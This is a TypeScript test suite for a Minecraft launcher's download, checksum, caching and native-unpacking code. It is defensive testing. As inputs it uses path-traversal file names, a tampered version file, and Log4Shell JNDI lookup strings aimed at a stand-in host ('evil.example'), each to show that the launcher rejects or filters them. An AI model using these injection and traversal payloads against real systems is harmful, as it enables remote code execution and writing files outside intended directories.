import { after, before, beforeEach, describe, test } from "node:test";
import assert from "node:assert/strict";
import fs from "node:fs";
import path from "node:path";
import { useTempHome } from "../../helpers/tempHome.ts";
import { useConfig } from "../../helpers/configFile.ts";
import { checkNoLeaks } from "../../helpers/leaks.ts";
import { makeZip } from "../../helpers/zip.ts";
import { startMojangFake, type MojangFake } from "../../fakes/mojang.ts";
import { extractNatives, prepareVersion } from "../../../src/core/launch/prepare.ts";
import { LOG_CONFIG, LOG_CONFIG_FILE } from "../../../src/core/launch/logConfig.ts";
import { baseDir } from "../../../src/core/paths.ts";
import { cancelledError } from "../../../src/core/util/errors.ts";
import { digestStats } from "../../../src/core/util/digest.ts";
import { VERIFIED_FILES } from "../../../src/core/util/verifiedFiles.ts";

const home = useTempHome();
const onLinux64 = process.platform === "linux" && process.arch === "x64";

let fake: MojangFake;
let cfg: ReturnType<typeof useConfig>;
let root: string;

before(async () => {
  fake = await startMojangFake();
  cfg = useConfig(fake.configValues);
  fake.addVersion({ id: "1.21.4" });
  fake.addVersion({ id: "1.20.1", assets: 120, assetSize: 16, libraries: [] });
  root = baseDir();
  // every test empties the data root: it must be the temporary one
  assert.ok(root.startsWith(home.root + path.sep), root);
});
after(async () => {
  cfg.restore();
  await fake.close();
  home.cleanup();
});
checkNoLeaks();
beforeEach(() => {
  fs.rmSync(root, { recursive: true, force: true });
  fake.http.requests.length = 0;
});

function recorder(): { lines: string[]; onProgress: (line: string) => void } {
  const lines: string[] = [];
  return { lines, onProgress: (line) => void lines.push(line) };
}

const lib = (p: string) => path.join(root, "libraries", p);

describe("prepareVersion", () => {
  test("a first preparation brings everything and answers the record", { skip: !onLinux64 }, async () => {
    const { lines, onProgress } = recorder();
    const prepared = await prepareVersion("1.21.4", onProgress);
    const v = fake.versions.get("1.21.4")!;

    assert.deepEqual(lines, ["Downloading 1.21.4 client jar...", "Downloading asset index..."]);
    assert.equal(prepared.dir, root);
    assert.equal(prepared.versionJson.id, "1.21.4");
    assert.equal(prepared.clientJarPath, path.join(root, "versions", "1.21.4", "1.21.4.jar"));
    // the client first, then every library that applies on 64-bit Linux, in the file's order
    assert.deepEqual(prepared.classpath, [
      prepared.clientJarPath,
      lib("com/mojang/brigadier/1.3.10/brigadier-1.3.10.jar"),
      lib("org/lwjgl/lwjgl/lwjgl/2.9.4-nightly-20150209/lwjgl-2.9.4-nightly-20150209.jar"),
      lib("org/lwjgl/lwjgl/3.3.3/lwjgl-3.3.3-natives-linux.jar"),
      lib("org/lwjgl/lwjgl/lwjgl-platform/2.9.4-nightly-20150209/lwjgl-platform-2.9.4-nightly-20150209.jar"),
    ]);
    assert.deepEqual(prepared.natives, [
      lib(
        "org/lwjgl/lwjgl/lwjgl-platform/2.9.4-nightly-20150209/lwjgl-platform-2.9.4-nightly-20150209-natives-linux.jar",
      ),
      lib("net/java/jinput/jinput-platform/2.0.5/jinput-platform-2.0.5-natives-linux.jar"),
    ]);
    for (const file of [...prepared.classpath, ...prepared.natives]) {
      const served =
        file === prepared.clientJarPath ? v.client : v.libraries.get(path.relative(lib(""), file))!;
      assert.deepEqual(fs.readFileSync(file), served.bytes, file);
    }
    // the index is stored as served (compact), every object by its hash
    const index = fs.readFileSync(path.join(root, "assets", "indexes", "17.json"), "utf8");
    assert.equal(index, JSON.stringify(JSON.parse(index)));
    assert.deepEqual(
      Object.entries(JSON.parse(index).objects),
      v.assets.map((a) => [a.name, { hash: a.hash, size: a.size }]),
    );
    for (const asset of v.assets) {
      const file = path.join(root, "assets", "objects", asset.hash.slice(0, 2), asset.hash);
      assert.equal(fs.statSync(file).size, asset.size);
    }
    // one shared object is fetched once
    assert.equal(fake.http.requestsTo(v.assets[0]!.path).length, 1);
  });

  test("a second preparation sends only the three metadata requests and reads no jar", async () => {
    await prepareVersion("1.21.4", () => {});
    fake.http.requests.length = 0;
    const { lines, onProgress } = recorder();
    const before = { ...digestStats };
    const prepared = await prepareVersion("1.21.4", onProgress);
    assert.deepEqual(fake.requestedPaths(), fake.metadataPaths("1.21.4"));
    assert.deepEqual(lines, ["Downloading 1.21.4 client jar...", "Downloading asset index..."]);
    // the jars were recorded as verified when they were downloaded; the asset objects are only
    // looked at for their size; only the version file and the asset index are hashed, against
    // the digests their parents publish
    assert.equal(digestStats.files - before.files, 0);
    const v = fake.versions.get("1.21.4")!;
    const metadata =
      Buffer.byteLength(JSON.stringify(v.json)) +
      fs.statSync(path.join(root, "assets", "indexes", "17.json")).size;
    assert.equal(digestStats.bytes - before.bytes, metadata);

    // without the record every jar is read once, and then recorded again
    fs.rmSync(path.join(root, VERIFIED_FILES));
    const jars = [...prepared.classpath, ...prepared.natives];
    const files = digestStats.files;
    await prepareVersion("1.21.4", () => {});
    assert.equal(digestStats.files - files, jars.length);
    await prepareVersion("1.21.4", () => {});
    assert.equal(digestStats.files - files, jars.length);
  });

  test("a jar edited in place with the same size and time stamps is still caught", async () => {
    const first = await prepareVersion("1.21.4", () => {});
    const v = fake.versions.get("1.21.4")!;
    const library = first.classpath[1]!;
    // whole seconds, so that the stamps can be put back exactly; the next preparation reads the
    // jar once (it changed) and records it as it stands
    const stamp = new Date("2025-06-01T12:00:00Z");
    fs.utimesSync(library, stamp, stamp);
    await prepareVersion("1.21.4", () => {});
    const size = fs.statSync(library).size;
    // the file system stamps changes in ticks of a few milliseconds: an edit within the tick of
    // the launcher's own look at the file cannot be told apart by any stat, so it comes later
    await new Promise((resolve) => setTimeout(resolve, 30));
    const fd = fs.openSync(library, "r+");
    fs.writeSync(fd, Buffer.from([0x42]), 0, 1, size - 1);
    fs.closeSync(fd);
    fs.utimesSync(library, stamp, stamp);
    const edited = fs.statSync(library, { bigint: true });
    assert.deepEqual([edited.size, edited.mtimeNs], [BigInt(size), BigInt(stamp.getTime()) * 1_000_000n]);
    fake.http.requests.length = 0;

    await prepareVersion("1.21.4", () => {});
    const fetched = fake.requestedPaths().filter((p) => !fake.metadataPaths("1.21.4").includes(p));
    assert.deepEqual(fetched, ["/" + path.relative(lib(""), library)]);
    assert.deepEqual(fs.readFileSync(library), v.libraries.get(path.relative(lib(""), library))!.bytes);
  });

  test("damaged files: a short client and a reissued library are fetched again, an asset is not", async () => {
    const first = await prepareVersion("1.21.4", () => {});
    const v = fake.versions.get("1.21.4")!;
    const client = first.clientJarPath;
    fs.truncateSync(client, 100);
    const library = first.classpath[1]!;
    const libBytes = fs.readFileSync(library);
    libBytes[libBytes.length - 1]! ^= 0xff;
    fs.writeFileSync(library, libBytes);
    const asset = v.assets[1]!;
    const assetFile = path.join(root, "assets", "objects", asset.hash.slice(0, 2), asset.hash);
    fs.writeFileSync(assetFile, Buffer.alloc(asset.size, 7));
    fake.http.requests.length = 0;

    await prepareVersion("1.21.4", () => {});
    const fetched = fake.requestedPaths().filter((p) => !fake.metadataPaths("1.21.4").includes(p));
    assert.deepEqual(fetched, [v.client.path, "/" + path.relative(lib(""), library)]);
    assert.deepEqual(fs.readFileSync(client), v.client.bytes);
    assert.deepEqual(fs.readFileSync(library), v.libraries.get(path.relative(lib(""), library))!.bytes);
    assert.deepEqual(fs.readFileSync(assetFile), Buffer.alloc(asset.size, 7));
  });

  test("120 objects report the asset line at 50 and 100 only", async () => {
    const { lines, onProgress } = recorder();
    await prepareVersion("1.20.1", onProgress);
    assert.deepEqual(lines, [
      "Downloading 1.20.1 client jar...",
      "Downloading asset index...",
      "Downloading assets 50/120...",
      "Downloading assets 100/120...",
    ]);
    const again = recorder();
    await prepareVersion("1.20.1", again.onProgress);
    assert.deepEqual(again.lines, lines);

    // with some objects gone, those are fetched one after another in the index's order, while
    // the sizes of the others are looked at ahead; the lines stay as they were
    const v = fake.versions.get("1.20.1")!;
    const gone = v.assets.filter((_, i) => i % 7 === 3 || i === 119);
    for (const asset of gone)
      fs.rmSync(path.join(root, "assets", "objects", asset.hash.slice(0, 2), asset.hash));
    fake.http.requests.length = 0;
    const third = recorder();
    await prepareVersion("1.20.1", third.onProgress);
    assert.deepEqual(third.lines, lines);
    const fetched = fake.requestedPaths().filter((p) => !fake.metadataPaths("1.20.1").includes(p));
    // the last name shares the first one's object, which is fetched for the first
    const goneHashes = new Set(gone.map((a) => a.hash));
    assert.deepEqual(fetched, [
      ...new Set(v.assets.filter((a) => goneHashes.has(a.hash)).map((a) => a.path)),
    ]);
  });

  test("a cancellation raised by a progress report passes through unchanged", async () => {
    const cancel = cancelledError();
    await assert.rejects(
      prepareVersion("1.20.1", (line) => {
        if (line === "Downloading assets 50/120...") throw cancel;
      }),
      (err) => err === cancel,
    );
    const objects = fake.requestedPaths().filter((p) => /^\/[0-9a-f]{2}\/[0-9a-f]{40}$/.test(p));
    assert.equal(objects.length, 50);
  });

  test("a failing download fails with its address and status; what came before stays", async () => {
    const v = fake.versions.get("1.21.4")!;
    const target = [...v.libraries.values()][0]!;
    fake.http.fail(`GET ${target.path}`, { status: 503 });
    await assert.rejects(
      prepareVersion("1.21.4", () => {}),
      {
        message: `Failed to download ${target.url}: 503`,
      },
    );
    assert.ok(fs.existsSync(path.join(root, "versions", "1.21.4", "1.21.4.jar")));
  });

  test("a jar whose body does not match its SHA-1 is refused and not kept", async () => {
    const v = fake.versions.get("1.21.4")!;
    const target = [...v.libraries.values()][0]!;
    const tampered = Buffer.from(target.bytes);
    tampered[10]! ^= 1;
    fake.http.route(`GET ${target.path}`, { body: tampered });
    try {
      await assert.rejects(
        prepareVersion("1.21.4", () => {}),
        {
          message: `Failed to download ${target.url}: checksum mismatch`,
        },
      );
      assert.equal(fs.existsSync(lib(target.path.slice(1))), false);
      // what was verified before the failure is recorded; the refused jar is not
      const record = JSON.parse(fs.readFileSync(path.join(root, VERIFIED_FILES), "utf8")) as {
        files: Record<string, unknown>;
      };
      assert.deepEqual(Object.keys(record.files), ["versions/1.21.4/1.21.4.jar"]);
    } finally {
      fake.http.route(`GET ${target.path}`, { body: target.bytes });
    }
  });

  test("a version file whose paths climb out of the data root is refused", async () => {
    const evil = fake.addVersion({ id: "26.1" });
    const json = structuredClone(evil.json) as {
      libraries: { downloads: { artifact?: { path: string } } }[];
    };
    json.libraries[0]!.downloads.artifact!.path = "../../../escaped.jar";
    fake.put(evil.jsonPath, JSON.stringify(json));
    await assert.rejects(
      prepareVersion("26.1", () => {}),
      { message: "Invalid library path ../../../escaped.jar" },
    );
    assert.equal(fs.existsSync(path.join(home.root, "escaped.jar")), false);
    assert.equal(fs.existsSync(path.join(root, "..", "escaped.jar")), false);
  });

  test("a version file or asset index that differs from its published SHA-1 is refused", async () => {
    const v = fake.versions.get("1.20.1")!;
    const original = (p: string) => fetch(fake.url + p).then(async (r) => Buffer.from(await r.arrayBuffer()));
    const versionFile = await original(v.jsonPath);
    const indexFile = await original(v.assetIndexPath);
    const changedVersion = { ...JSON.parse(versionFile.toString()), mainClass: "evil.Main" };
    const changedIndex = { objects: { "a/b.png": { hash: "0".repeat(40), size: 1 } } };
    const cases: [string, unknown, string][] = [
      [
        v.jsonPath,
        changedVersion,
        "The version file of 1.20.1 does not match Mojang's manifest (checksum mismatch)",
      ],
      [
        v.assetIndexPath,
        changedIndex,
        `The asset index ${v.assetIndexId} does not match its version file (checksum mismatch)`,
      ],
    ];
    for (const [served, body, message] of cases) {
      fake.http.route(`GET ${served}`, { body });
      try {
        await assert.rejects(
          prepareVersion("1.20.1", () => {}),
          { message },
        );
        // nothing of it is kept for the game or a later launch
        assert.equal(fs.existsSync(path.join(root, "assets", "indexes", `${v.assetIndexId}.json`)), false);
      } finally {
        fake.http.route(`GET ${served}`, { body: served === v.jsonPath ? versionFile : indexFile });
      }
    }
    await prepareVersion("1.20.1", () => {});
  });

  test("a version that logs through log4j starts with the lookup filter; one without is unchanged", async () => {
    fake.addVersion({ id: "1.8.9", assets: 3, libraries: [], legacyArguments: true, logging: true });
    const file = path.join(root, "assets", "log_configs", LOG_CONFIG_FILE);
    const prepared = await prepareVersion("1.8.9", () => {});
    assert.deepEqual(prepared.loggingArgs, [`-Dlog4j.configurationFile=${file}`]);
    const written = fs.readFileSync(file, "utf8");
    assert.equal(written, LOG_CONFIG);
    // every event whose message holds a lookup is dropped before any layout formats it
    const filter = /<RegexFilter regex="([^"]+)" onMatch="DENY" onMismatch="NEUTRAL"\/>/.exec(written);
    assert.ok(filter, written);
    const regex = new RegExp(filter[1]!.replace("(?s)", ""), "s");
    for (const message of ["<Steve> ${jndi:ldap://evil.example/a}", "${${lower:j}ndi:x}", "a\n${env:HOME}"])
      assert.ok(regex.test(message), message);
    for (const message of ["Setting user: Steve", "costs $5 {maybe}", "${unclosed"])
      assert.ok(!regex.test(message), message);
    // plain lines, as the game writes without a configuration: no XML events on the console
    assert.doesNotMatch(written, /XMLLayout/);
    assert.match(
      written,
      /<Console name="Console" target="SYSTEM_OUT">\s*<PatternLayout pattern="\[%d\{HH:mm:ss\}\] \[%t\/%level\]: %msg%n"\/>/,
    );

    const before = fs.statSync(file);
    await prepareVersion("1.8.9", () => {});
    assert.equal(fs.statSync(file).ino, before.ino, "an unchanged configuration is not rewritten");

    assert.deepEqual((await prepareVersion("1.20.1", () => {})).loggingArgs, []);
  });

  test("a version missing from the manifest fails the preparation", async () => {
    await assert.rejects(
      prepareVersion("1.2.5", () => {}),
      { message: "Version 1.2.5 not found in Mojang's manifest" },
    );
  });
});

describe("extractNatives", () => {
  const jar = (name: string, entries: Parameters<typeof makeZip>[0]) => {
    const file = path.join(root, "jars", name);
    fs.mkdirSync(path.dirname(file), { recursive: true });
    fs.writeFileSync(file, makeZip(entries));
    return file;
  };

  test("files land flat under their bare names; META-INF and folders are skipped", async () => {
    const a = jar("a.jar", [
      { name: "META-INF/" },
      { name: "META-INF/MANIFEST.MF", data: "Manifest-Version: 1.0\r\n" },
      { name: "META-INF/KEY.SF", data: "sig" },
      { name: "linux/" },
      { name: "linux/x64/" },
      { name: "linux/x64/org/lwjgl/liblwjgl.so", data: "lwjgl" },
      { name: "libopenal.so", data: "openal", store: true },
      { name: "../../escape.so", data: "kept inside" },
      { name: "win\\path\\thing.dll", data: "dll" },
    ]);
    const b = jar("b.jar", [{ name: "deep/libopenal.so", data: "second wins" }]);
    const dir = path.join(root, "natives", "1.21.4");
    fs.mkdirSync(dir, { recursive: true });
    fs.writeFileSync(path.join(dir, "liblwjgl.so"), "old");

    await extractNatives([a, b], dir);
    assert.deepEqual(fs.readdirSync(dir).sort(), ["escape.so", "liblwjgl.so", "libopenal.so", "thing.dll"]);
    assert.equal(fs.readFileSync(path.join(dir, "liblwjgl.so"), "utf8"), "lwjgl");
    assert.equal(fs.readFileSync(path.join(dir, "libopenal.so"), "utf8"), "second wins");
    assert.equal(fs.readFileSync(path.join(dir, "escape.so"), "utf8"), "kept inside");
    assert.equal(fs.existsSync(path.join(root, "escape.so")), false);
  });

  test("a native is replaced by a rename, never rewritten in place; an identical one is left alone", async () => {
    const dir = path.join(root, "natives", "1.8.9");
    const first = jar("v1.jar", [{ name: "liblwjgl.so", data: "first build of the library" }]);
    await extractNatives([first], dir);
    const file = path.join(dir, "liblwjgl.so");
    const before = fs.statSync(file);

    await extractNatives([first], dir);
    const again = fs.statSync(file);
    assert.deepEqual(
      [again.ino, again.mtimeMs],
      [before.ino, before.mtimeMs],
      "an identical file is not touched",
    );

    // a running game holds the library it loaded; it must keep seeing those bytes
    const held = fs.openSync(file, "r");
    try {
      await extractNatives([jar("v2.jar", [{ name: "liblwjgl.so", data: "second" }])], dir);
      const buffer = Buffer.alloc(64);
      const read = fs.readSync(held, buffer, 0, buffer.length, 0);
      assert.equal(buffer.toString("utf8", 0, read), "first build of the library");
    } finally {
      fs.closeSync(held);
    }
    assert.equal(fs.readFileSync(file, "utf8"), "second");
    assert.deepEqual(fs.readdirSync(dir), ["liblwjgl.so"], "no temporary file stays");
  });

  test("a locked native that is already there is kept; other failures fail", async () => {
    const a = jar("locked.jar", [{ name: "liblwjgl.so", data: "new" }]);
    const dir = path.join(root, "natives", "1.21.4");
    const failing = (code: string) => async (file: string) => {
      throw Object.assign(new Error(`${code}: ${file}`), { code });
    };
    fs.mkdirSync(dir, { recursive: true });
    fs.writeFileSync(path.join(dir, "liblwjgl.so"), "held by the running game");
    for (const code of ["EBUSY", "EPERM", "EACCES"]) await extractNatives([a], dir, failing(code));
    await assert.rejects(extractNatives([a], dir, failing("ENOSPC")), { code: "ENOSPC" });
    fs.rmSync(path.join(dir, "liblwjgl.so"));
    await assert.rejects(extractNatives([a], dir, failing("EBUSY")), { code: "EBUSY" });
  });

  test("a native of the same size but other bytes is replaced; a damaged entry fails naming its jar", async () => {
    const dir = path.join(root, "natives", "same-size");
    fs.mkdirSync(dir, { recursive: true });
    fs.writeFileSync(path.join(dir, "liblwjgl.so"), "old bytes!");
    await extractNatives([jar("same.jar", [{ name: "liblwjgl.so", data: "new bytes!" }])], dir);
    assert.equal(fs.readFileSync(path.join(dir, "liblwjgl.so"), "utf8"), "new bytes!");

    const damaged = makeZip([{ name: "libbad.so", data: "damaged data", store: true }]);
    damaged[30 + "libbad.so".length]! ^= 0xff;
    const file = jar("damaged.jar", []);
    fs.writeFileSync(file, damaged);
    // once with nothing in place (written out), once with a file of its size (compared)
    for (const present of [undefined, "damaged data"]) {
      if (present) fs.writeFileSync(path.join(dir, "libbad.so"), present);
      await assert.rejects(
        extractNatives([file], dir),
        /^Error: Could not unpack damaged\.jar: not a readable archive \(libbad\.so is damaged\)/,
      );
    }
    assert.deepEqual(fs.readdirSync(dir).sort(), ["libbad.so", "liblwjgl.so"], "no temporary file stays");
  });

  test("a native jar that is not an archive fails", async () => {
    const file = path.join(root, "broken.jar");
    fs.mkdirSync(root, { recursive: true });
    fs.writeFileSync(file, "not a zip at all, just text that is long enough");
    await assert.rejects(
      extractNatives([file], path.join(root, "natives", "x")),
      /^Error: Could not unpack broken\.jar: not a readable archive/,
    );
  });

  test(
    "the natives of a prepared version unpack without their signature files",
    { skip: !onLinux64 },
    async () => {
      const prepared = await prepareVersion("1.21.4", () => {});
      const dir = path.join(root, "natives", "1.21.4");
      await extractNatives(prepared.natives, dir);
      assert.deepEqual(fs.readdirSync(dir).sort(), [
        "libjinput-platform.so",
        "libjinput-platform64.so",
        "liblwjgl-platform.so",
        "liblwjgl-platform64.so",
      ]);
    },
  );
});
